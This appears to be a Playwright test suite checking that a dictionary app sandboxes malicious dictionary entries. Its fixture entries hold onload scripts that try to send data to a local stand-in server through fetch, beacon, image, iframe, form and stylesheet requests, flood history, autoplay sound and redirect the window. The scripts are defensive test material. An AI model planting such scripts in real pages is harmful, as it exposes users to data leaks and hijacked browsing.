// A crafted dictionary whose pages try to leak, to act on their own and to fill the window's
// history; and the heights and selection its pages report.
import { copyFileSync, mkdirSync, writeFileSync } from "node:fs";
import { createServer, type Server } from "node:http";
import { join } from "node:path";
import type { Frame, Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, test } from "vitest";
import { writeDictionary } from "../lexkit/testing/writer.ts";
import { type AppSession, freePort, openApp, startAppSession } from "./helpers.ts";
import { dictFrameOf, fixtures, openGroup } from "./word_support.ts";

let s: AppSession;
let outside: Server;
let outsidePort: number;
const outsideRequests: string[] = [];
const hostile = 1;

/** The entry's script, run when its page loads (no user action). */
const onLoad = (code: string) => `<script>addEventListener("load", function () { ${code} });</script>`;

function entries(): { key: string; record: string }[] {
  const leak = (path: string) => `http://127.0.0.1:OUTSIDE/${path}`;
  return [
    { key: "target", record: '<p id="t">target page</p>' },
    {
      key: "leak",
      record:
        `<p>leaks</p><form id="f" action="${leak("form")}" method="post"><input name="w" value="leak"></form>` +
        onLoad(
          `fetch("${leak("fetch")}", { mode: "no-cors" }).catch(function () {});
           navigator.sendBeacon("${leak("beacon")}", "leak");
           new Image().src = "${leak("image")}";
           var f = document.createElement("iframe"); f.src = "${leak("frame")}"; document.body.append(f);
           try { document.getElementById("f").submit(); } catch (e) {}
           var l = document.createElement("link"); l.rel = "stylesheet"; l.href = "${leak("css")}"; document.head.append(l);`,
        ),
    },
    {
      key: "auto",
      record:
        '<p id="auto">acts on its own</p>' +
        onLoad(
          `for (var i = 0; i < 50; i++) history.pushState({ i: i }, "", "#step" + i);
           window.__sound = "pending";
           new Audio("sound://hello.spx").play().then(function () { __sound = "played"; }, function (e) { __sound = e.name; });
           parent.postMessage({ source: "yarvo-page", type: "link", url: "entry://target" }, "*");
           setTimeout(function () { location.href = "entry://target"; }, 50);
           setTimeout(function () { location.href = "${leak("away")}"; }, 100);`,
        ),
    },
    {
      key: "clicky",
      record:
        "<button id=\"play\" onclick=\"var a = new Audio('sound://hello.spx'); a.onloadedmetadata = function () { window.__duration = a.duration; }; a.play().then(function () { window.__sound = 'played'; }, function (e) { window.__sound = e.name; })\">play</button>" +
        '<button id="go" onclick="location.href = \'entry://target\'">go</button>',
    },
    {
      key: "tall",
      record: '<div style="height:3000px">tall</div><a id="short" href="entry://short">short</a>',
    },
    { key: "short", record: '<div style="height:35px">short</div>' },
    { key: "select", record: '<p>pick <span id="w">this word</span> here</p>' },
  ].map((e) => ({ ...e, record: e.record.replaceAll("OUTSIDE", String(outsidePort)) }));
}

beforeAll(async () => {
  outsidePort = await freePort();
  outside = createServer((req, res) => {
    outsideRequests.push(req.url ?? "");
    res.writeHead(200, { "content-type": "text/plain", "access-control-allow-origin": "*" });
    res.end("outside");
  });
  await new Promise<void>((r) => outside.listen(outsidePort, "127.0.0.1", () => r()));
  s = await startAppSession("yarvo-contain-");
  const dir = join(s.work, "dicts");
  mkdirSync(dir);
  writeDictionary(dir, "hostile.mdx", {
    encoding: "UTF-8",
    attributes: { Title: "Hostile" },
    entries: entries(),
  });
  copyFileSync(join(fixtures, "demo", "sounds.mdd"), join(dir, "hostile.mdd"));
  writeFileSync(join(dir, "sw.js"), "self.addEventListener('fetch', function () {});");
  // a second dictionary with the same words, so that the word page shows panels
  writeDictionary(dir, "plain.mdx", {
    encoding: "UTF-8",
    entries: ["auto", "clicky", "leak", "select", "short", "tall", "target"].map((key) => ({
      key,
      record: `<p>${key}</p>`,
    })),
  });
  await openGroup(s.client, [join(dir, "hostile.mdx"), join(dir, "plain.mdx")]);
});
afterAll(async () => {
  await s?.stop();
  await new Promise((r) => outside?.close(r));
});

const hostileFrame = (page: Page): Promise<Frame> => dictFrameOf(page, hostile);

const panelHeight = async (page: Page) =>
  (await page.locator(`iframe[data-dict-id="${hostile}"]`).boundingBox())?.height ?? 0;

describe("a dictionary page on its own", () => {
  test("sends nothing to an outside server: no fetch, beacon, image, frame, form or style sheet", async () => {
    const page = await openApp(s.context, s.core, "/word/leak");
    await hostileFrame(page);
    await page.waitForTimeout(1500);
    expect(outsideRequests).toEqual([]);
    await page.close();
  });

  test("cannot register a service worker", async () => {
    const page = await openApp(s.context, s.core, "/word/target");
    const frame = await hostileFrame(page);
    const r = await frame.evaluate(() =>
      navigator.serviceWorker.register("/sw.js").then(
        () => "registered",
        (e: Error) => `refused: ${e.name}`,
      ),
    );
    expect(r).toMatch(/^refused/);
    await page.close();
  });

  test("neither moves the window nor plays a sound nor leaves, and its history steps stay its own", async () => {
    const page = await openApp(s.context, s.core, "/word/target");
    await hostileFrame(page);
    const before = await page.evaluate(() => history.length);
    await page.getByTestId("search-input").fill("auto");
    await page.getByTestId("search-input").press("Enter");
    await page.waitForURL(/\/word\/auto$/);
    const frame = await hostileFrame(page);
    await page.waitForTimeout(1500);
    expect(new URL(page.url()).pathname).toBe("/word/auto");
    expect(
      await frame.evaluate(() => [document.getElementById("auto")?.textContent, location.search]),
    ).toEqual(["acts on its own", expect.stringMatching(/^\?page=/)]);
    expect(await frame.evaluate(() => (window as unknown as { __sound: string }).__sound)).not.toBe("played");
    expect(await page.evaluate(() => history.length)).toBe(before + 1);
    expect(outsideRequests).toEqual([]);
    await page.close();
  });
});

describe("a page's script started by the user", () => {
  test("plays a sound:// sound and opens an entry:// word", async () => {
    const page = await openApp(s.context, s.core, "/word/clicky");
    const frame = await hostileFrame(page);
    await frame.locator("#play").click();
    await expect
      .poll(() => frame.evaluate(() => (window as unknown as { __sound?: string }).__sound))
      .toBe("played");
    expect(
      await frame.evaluate(() => (window as unknown as { __duration: number }).__duration),
    ).toBeGreaterThan(0.2);
    await frame.locator("#go").click();
    await page.waitForURL(/\/word\/target$/);
    await page.close();
  });
});

describe("panel heights", () => {
  test("a short entry after a long one of the same dictionary shows at its own height", async () => {
    const page = await openApp(s.context, s.core, "/word/tall");
    const frame = await hostileFrame(page);
    await expect.poll(() => panelHeight(page)).toBeGreaterThan(3000);
    await frame.locator("#short").click();
    await page.waitForURL(/\/word\/short$/);
    await hostileFrame(page);
    await expect.poll(() => panelHeight(page)).toBeLessThan(100);
    expect(await panelHeight(page)).toBeGreaterThanOrEqual(35);
    await page.close();
  });
});

describe("the selection hook", () => {
  test("reports the text selected in a page to the UI", async () => {
    const page = await openApp(s.context, s.core, "/word/select");
    const frame = await hostileFrame(page);
    await frame.locator("#w").selectText();
    const iframe = page.locator(`iframe[data-dict-id="${hostile}"]`);
    await expect.poll(() => iframe.getAttribute("data-selected-text")).toBe("this word");
    await page.close();
  });
});
